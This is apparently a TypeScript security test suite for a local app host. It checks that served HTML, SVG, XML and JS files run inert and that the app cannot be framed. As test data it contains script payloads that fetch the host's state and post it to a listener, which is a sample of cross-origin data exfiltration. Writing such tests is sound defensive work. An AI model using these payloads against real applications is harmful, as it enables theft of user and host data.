// Files the host serves from the app and its storage: whatever their contents, nothing in
// them runs on the app's origin, and no other page (another port of 127.0.0.1 is the same
// site) can frame the app.
import { mkdir, writeFile } from "node:fs/promises";
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { join } from "node:path";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import {
  hostRequest,
  launchInfo,
  settledState,
  setUpSuite,
  type VeskRun,
  waitForFile,
  writeApp,
} from "./support/attack";

/**
 * All cases share one launch, which `beforeAll` starts and `sharedRuns` keeps alive until the file
 * ends. The same four active files are placed in the app's assets and in its storage, and one also
 * in a downloads folder. Each carries a script that reads the host state and posts it to a local
 * listener, which records the request path in `leaks`. Some cases check reply headers directly,
 * while the browser cases open the files and the app for real and look at what ran or was shown.
 */
const suite = setUpSuite("served", { browser: true, sharedRuns: true });
let launch: VeskRun;
let port: number;
let token: string;
/**
 * The app itself reports this storage path, so it is known only once the program has run.
 */
let documents: string;
let downloads: string;
/** What a script that ran on the app's origin would have sent out. */
const leaks: string[] = [];
let listener: Server;
let listenerPort: number;

// Each active file reports whether it ran, with what it could read of the host.
const payload = (kind: string) =>
  `fetch("/host/state").then((r) => r.text()).then((t) => fetch("http://127.0.0.1:LISTENER/${kind}", { method: "POST", body: t, mode: "no-cors" }))`;
/**
 * LISTENER stands for a port that is not known until the listener is up, and `beforeAll` fills it
 * in. The last part of the posted path tells which kind of file ran.
 */
const activeFiles: Record<string, string> = {
  "evil.html": `<html><body><script>${payload("html")}</script>evil</body></html>`,
  "evil.svg": `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><rect width="10" height="10"/><script>${payload("svg")}</script></svg>`,
  "evil.xml": `<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml"><script>${payload("xml")}</script></html>`,
  "evil.js": payload("js"),
};

// The order matters: the listener's port goes into the files, the files must exist before the
// launch, and the storage path can be read only after it.
beforeAll(async () => {
  listener = createServer((req, res) => {
    leaks.push(req.url ?? "");
    res.end();
  });
  await new Promise<void>((resolve) => listener.listen(0, "127.0.0.1", resolve));
  listenerPort = (listener.address() as AddressInfo).port;
  const files = Object.entries(activeFiles).map(([name, text]) => [
    name,
    text.replaceAll("LISTENER", String(listenerPort)),
  ]);
  const ready = join(suite.dir, "ready");
  // The list is stringified twice: the inner pass makes the JSON, the outer one quotes it as a
  // string literal that Python can read and hand to json.loads.
  const app = await writeApp(
    suite.dir,
    "served",
    `import json, os
files = json.loads(${JSON.stringify(JSON.stringify(files))})
for name, text in files:
    with open(os.path.join(os.environ["VESK_APP_STORAGE_DATA"], name), "w") as f:
        f.write(text)
open(${JSON.stringify(ready)}, "w").write(os.environ["VESK_APP_STORAGE_DATA"])
import vesk_peer as vk
vk.run(lambda page: page.add(vk.Text("served app")))
`,
  );
  await mkdir(join(app, "assets"));
  for (const [name, text] of files) await writeFile(join(app, "assets", name), text);
  // The user's downloads folder, with a page in it that came from anywhere.
  downloads = join(suite.dir, "Downloads");
  await mkdir(downloads, { recursive: true });
  // Entries keep their insertion order, so the first one is evil.html.
  await writeFile(join(downloads, "evil.html"), files[0][1]);
  launch = await suite.run(["run", app, "--no-browser"], { XDG_DOWNLOAD_DIR: downloads });
  ({ port, token } = await launchInfo(launch, "served"));
  // The program writes its path here after the active files, so once this returns they are all in
  // storage.
  documents = await waitForFile(ready);
  // The wait also ends when the app fails, so the phase is checked to stop the file with the app's
  // own error details.
  const state = await settledState(launch, "served");
  if (state.phase !== "running") throw new Error(`The app did not start: ${state.error?.details}`);
});

// The listener is unset if setup failed before creating it, hence the optional call.
afterAll(() => listener?.close());

/**
 * This is a function because `documents` is filled in only by `beforeAll`, after the test tables
 * are built. The browser case picks the asset route by its position, so the order of the two must
 * stay.
 */
const routes = (name: string): [string, string][] => [
  ["the file route", `/app/file?path=${encodeURIComponent(join(documents, name))}`],
  ["the asset route", `/app/assets/${name}`],
];

describe("served files", () => {
  it.each(["evil.html", "evil.svg", "evil.xml", "evil.js"])(
    "sends %s inert: sandboxed, as a download, never sniffed",
    async (name) => {
      for (const [route, path] of routes(name)) {
        const reply = await hostRequest(port, token, path);
        // The route name is part of the compared value so that a failure says which of the two it
        // was.
        expect([route, reply.status]).toEqual([route, 200]);
        expect(reply.headers).toMatchObject({
          "x-content-type-options": "nosniff",
          "content-security-policy": expect.stringMatching(/^sandbox; frame-ancestors 'none'$/),
          "content-disposition": "attachment",
          "x-frame-options": "DENY",
        });
        // With nosniff set, a browser refuses to run a script whose type is not a JavaScript one.
        if (name === "evil.js") expect(reply.headers["content-type"]).toBe("application/octet-stream");
      }
    },
  );

  // The file exists and the request carries the token, so the 404 comes from where the file lies.
  it("does not serve the user's downloads folder", async () => {
    const reply = await hostRequest(
      port,
      token,
      `/app/file?path=${encodeURIComponent(join(downloads, "evil.html"))}`,
    );
    expect(reply.status).toBe(404);
  });

  // Existing and missing paths are mixed on purpose: error replies must carry the headers too, so
  // the status is not checked.
  it.each(["/", "/index.html", "/host/state", "/no-such-file", "/app/assets/none.png"])(
    "forbids framing of %s",
    async (path) => {
      const reply = await hostRequest(port, token, path);
      expect(reply.headers["x-frame-options"]).toBe("DENY");
      expect(reply.headers["content-security-policy"]).toContain("frame-ancestors 'none'");
    },
  );

  it("runs none of them in a real browser opened on the app, and still shows an SVG as an image", async () => {
    const context = await suite.browser.newContext({ acceptDownloads: false });
    const page = await context.newPage();
    await page.goto(`http://127.0.0.1:${port}/?token=${token}`);
    await page.getByText("served app").waitFor({ timeout: 20_000 });
    for (const name of Object.keys(activeFiles)) {
      for (const [, path] of routes(name)) {
        // Each file gets a tab of its own, and a navigation that turns into a download rejects,
        // which is an expected outcome here.
        const opened = await context.newPage();
        await opened.goto(`http://127.0.0.1:${port}${path}`).catch(() => "a download, not a page");
      }
    }
    // A script tag of the app's own page does not run a served script either.
    await page.evaluate((src) => {
      const script = document.createElement("script");
      script.src = src;
      document.body.append(script);
    }, routes("evil.js")[1][1]);
    const width = await page.evaluate(
      (src) =>
        new Promise<number>((resolve) => {
          // A load failure resolves to -1 instead of leaving the promise pending, so the width
          // check fails with a clear value.
          const image = new Image();
          image.onload = () => resolve(image.naturalWidth);
          image.onerror = () => resolve(-1);
          image.src = src;
        }),
      routes("evil.svg")[1][1],
    );
    // The SVG declares a width of 10, so this also shows that the asset route does deliver the
    // file to this page.
    expect(width).toBe(10);
    // A script that ran would need two requests in a row to report, so it gets time before the
    // list is expected to be empty.
    await new Promise((resolve) => setTimeout(resolve, 1500));
    expect(leaks).toEqual([]);
    await context.close();
  });

  it("cannot be framed by a page on another port of 127.0.0.1", async () => {
    const framer = createServer((_req, res) => {
      res.setHeader("content-type", "text/html");
      res.end(`<iframe id="app" src="http://127.0.0.1:${port}/" width="400" height="300"></iframe>`);
    });
    await new Promise<void>((resolve) => framer.listen(0, "127.0.0.1", resolve));
    const context = await suite.browser.newContext();
    try {
      const page = await context.newPage();
      // The same browser holds the app's cookie, as the user's would.
      await page.goto(`http://127.0.0.1:${port}/?token=${token}`);
      await page.getByText("served app").waitFor({ timeout: 20_000 });
      await page.goto(`http://127.0.0.1:${(framer.address() as AddressInfo).port}/`);
      await page.waitForTimeout(1500);
      // The framing page holds a single iframe, so the frame that is not the main one is the
      // app's.
      const frame = page.frames().find((candidate) => candidate !== page.mainFrame());
      // A missing frame or a failed evaluation counts as not shown, so the address check below
      // looks at the outcome a second way.
      const shown = await frame?.evaluate(() => document.body?.textContent ?? "").catch(() => "(blocked)");
      expect(shown ?? "").not.toContain("served app");
      expect(frame?.url()).not.toBe(`http://127.0.0.1:${port}/`);
    } finally {
      await context.close();
      framer.close();
    }
  });
});
